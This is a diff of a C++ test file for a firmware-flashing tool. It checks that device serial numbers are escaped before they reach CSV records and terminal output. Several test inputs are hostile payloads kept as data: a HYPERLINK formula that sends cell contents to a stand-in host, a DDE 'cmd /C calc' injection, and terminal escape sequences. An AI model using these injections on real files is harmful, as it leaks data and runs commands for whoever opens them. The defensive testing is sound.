@@ -50,9 +50,54 @@ TEST(ShownText, ControlBytesCannotEscapeTheirField) {
                       "cba \xe2\x80\x8b"
                       "S\xc3\xa9rie \xff"),
             "?2J ?cba ?S\xc3\xa9rie \xef\xbf\xbd");
-  EXPECT_EQ(csv_field("plain"), "plain");
-  EXPECT_EQ(csv_field("a,b"), "\"a,b\"");
-  EXPECT_EQ(csv_field("say \"x\"\n"), "\"say \"\"x\"\"\n\"");
+}
+
+// What a device says (its USB serial number) reaches the record inert: no
+// formula for a spreadsheet, no control for a terminal that shows the file,
+// and every character still there to be read back.
+TEST(ShownText, RecordFieldsAreNeutralised) {
+  struct Case {
+    std::string text;
+    std::string field;
+  };
+  const std::vector<Case> cases = {
+      {"plain", "plain"},
+      {"", ""},
+      {"a,b", "\"a,b\""},
+      {"say \"x\"", "\"say \"\"x\"\"\""},
+      // What starts a formula gets a ' in front, inside quotes; inside the
+      // text it is only text.
+      {"=HYPERLINK(\"http://x.example/?\"&A1,\"ok\")",
+       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"ok\"\")\""},
+      {"@SUM(1+1)*cmd|' /C calc'!A0", "\"'@SUM(1+1)*cmd|' /C calc'!A0\""},
+      {"+1", "\"'+1\""},
+      {"-1", "\"'-1\""},
+      {"a=1", "a=1"},
+      // A tab or a carriage return in front is escaped, and so no longer in
+      // front.
+      {"\t=1+1", "\\u{9}=1+1"},
+      {"\r=1+1", "\\u{d}=1+1"},
+      // Controls and the invisible characters that make a text read as
+      // another, each as \u{hex}: ESC and BEL (a terminal's title), C1's CSI,
+      // a line feed (the record keeps one line per update), U+202E (right to
+      // left), a zero-width space.
+      {"\x1b]0;pwned\x07\x1b[2J", "\\u{1b}]0;pwned\\u{7}\\u{1b}[2J"},
+      {"\xc2\x9b"
+       "2J",
+       "\\u{9b}2J"},
+      {"a\nb", "a\\u{a}b"},
+      {"SN\xe2\x80\xae"
+       "1234",
+       "SN\\u{202e}1234"},
+      {"S\xe2\x80\x8bN", "S\\u{200b}N"},
+      // A backslash stays, unless it would read as the start of an escape.
+      {"C:\\fw\\v2.bin", "C:\\fw\\v2.bin"},
+      {"\\u{1b}", "\\u{5c}u{1b}"},
+      // Invalid UTF-8 as U+FFFD; other characters as they are.
+      {"S\xc3\xa9rie \xff", "S\xc3\xa9rie \xef\xbf\xbd"},
+      {"=\x1b,", "\"'=\\u{1b},\""},
+  };
+  for (const Case& c : cases) EXPECT_EQ(csv_field(c.text), c.field) << c.text;
 }
 
 TEST(UtcTime, MillisecondsInUtc) {
@@ -165,11 +210,25 @@ TEST(EventText, LinesAndJson) {
        jt + "\"event\":\"skipped\",\"port\":\"/dev/ttyACM1\",\"slot\":\"B2\","
             "\"location\":\"1-2.2\",\"serial\":\"0002\",\"flashed_at\":"
             "\"2026-12-16T08:00:00.000Z\"}\n"},
+      {{EventKind::RecordFailed, "", std::nullopt, {}, {}, "no space left on the device"},
+       t + " record-failed no space left on the device; no update starts until the record is "
+           "written\n",
+       jt + "\"event\":\"record-failed\",\"error\":\"no space left on the device\"}\n"},
+      {{EventKind::RecordResumed, "", std::nullopt, {}, {}, ""},
+       t + " record-resumed every line written; updates start again\n",
+       jt + "\"event\":\"record-resumed\"}\n"},
   };
   for (const Case& c : cases) {
     EXPECT_EQ(event_line(c.event, kWhen), c.line);
     EXPECT_EQ(event_json(c.event, kWhen), c.json);
   }
+  const RecordTrouble trouble{"read-only file system", 2};
+  EXPECT_EQ(totals_line({3, 0, 0}, kWhen, trouble),
+            t + " totals 3 done, 0 failed, 0 interrupted, 0 skipped, 0 not started; the record "
+                "could not be written (read-only file system): 2 lines not in it\n");
+  EXPECT_EQ(totals_json({3, 0, 0}, kWhen, trouble),
+            jt + "\"event\":\"totals\",\"done\":3,\"failed\":0,\"interrupted\":0,\"skipped\":0,"
+                 "\"not_started\":0,\"record_error\":\"read-only file system\",\"unwritten\":2}\n");
   // Each control character of a serial number escaped in JSON, C1 (here the
   // one-character CSI) as well as C0, as velk-ports' listing escapes them.
   const std::string csi = "\x1b\xc2\x9b";
@@ -223,7 +282,7 @@ TEST(ScreenText, StatesAndWidth) {
   DeviceState failed{"/dev/ttyACM3", "AB", Phase::Failed,        {}, 0,
                      1500ms,         "x",  "Operation timed out"};
   DeviceState done{"/dev/ttyACM4", "C", Phase::Done, {}, 100, 4748ms, "", ""};
-  const ScreenFacts facts{{1, 1, 4}, "2026-12-17 21:30 UTC", false};
+  const ScreenFacts facts{{1, 1, 4}, "2026-12-17 21:30 UTC", false, {}};
   EXPECT_THAT(screen_lines({held, writing, failed, done}, facts, 200, std::nullopt),
               ElementsAre("/dev/ttyACM10  0001  held by 4242", "/dev/ttyACM2         writing 42 %",
                           "/dev/ttyACM3   AB    FAILED: Operation timed out",
@@ -257,7 +316,8 @@ TEST(ScreenText, SlotFirstAndTheFirmwareAbove) {
   DeviceState skipped{"/dev/ttyACM1", "0003", Phase::Skipped, {}, 0, {}, "", ""};
   skipped.slot = "B2";
   skipped.flashed_at = "2026-12-16T08:00:00.000Z";
-  ScreenFacts facts{{1, 0, 3}, "2026-12-17 21:30 UTC", false, "fw.bin  sha256 9f86d081884c"};
+  ScreenFacts facts{
+      {1, 0, 3}, "2026-12-17 21:30 UTC", false, std::nullopt, "fw.bin  sha256 9f86d081884c"};
   facts.totals.interrupted = 1;
   facts.totals.skipped = 1;
   EXPECT_THAT(
@@ -283,7 +343,7 @@ TEST(ScreenText, LinesStayOneShortOfTheRows) {
       {"/dev/ttyACM3", "", Phase::Failed, {}, 0, 1500ms, "x", "Operation timed out"},
       {"/dev/ttyACM4", "", Phase::Held, 4242, 0, {}, "", ""},
   };
-  const ScreenFacts facts{{1, 1, 5}, "2026-12-17 21:30 UTC", false};
+  const ScreenFacts facts{{1, 1, 5}, "2026-12-17 21:30 UTC", false, {}};
   const std::string done = "/dev/ttyACM0  done in 4.7 s";
   const std::string waiting = "/dev/ttyACM1  waiting";
   const std::string writing = "/dev/ttyACM2  writing 42 %";
@@ -308,6 +368,21 @@ TEST(ScreenText, LinesStayOneShortOfTheRows) {
   };
   for (const Case& c : cases) {
     EXPECT_EQ(screen_lines(devices, facts, 80, c.rows), c.lines) << c.rows.value_or(0);
+  }
+  // A record that cannot be written has its line above the totals, drawn
+  // whatever the height, as they are.
+  ScreenFacts failing = facts;
+  failing.record = RecordTrouble{"no space left on the device", 1};
+  const std::string record =
+      "RECORD NOT WRITTEN: no space left on the device; 1 line waiting, no update starts";
+  const std::vector<Case> failing_cases = {
+      {std::nullopt, {done, waiting, writing, failed, held, record, totals}},
+      {6, {failed, held, "... and 3 more", record, totals}},
+      {4, {"... and 5 more", record, totals}},
+      {2, {record, totals}},
+  };
+  for (const Case& c : failing_cases) {
+    EXPECT_EQ(screen_lines(devices, failing, 100, c.rows), c.lines) << c.rows.value_or(0);
   }
 }
 
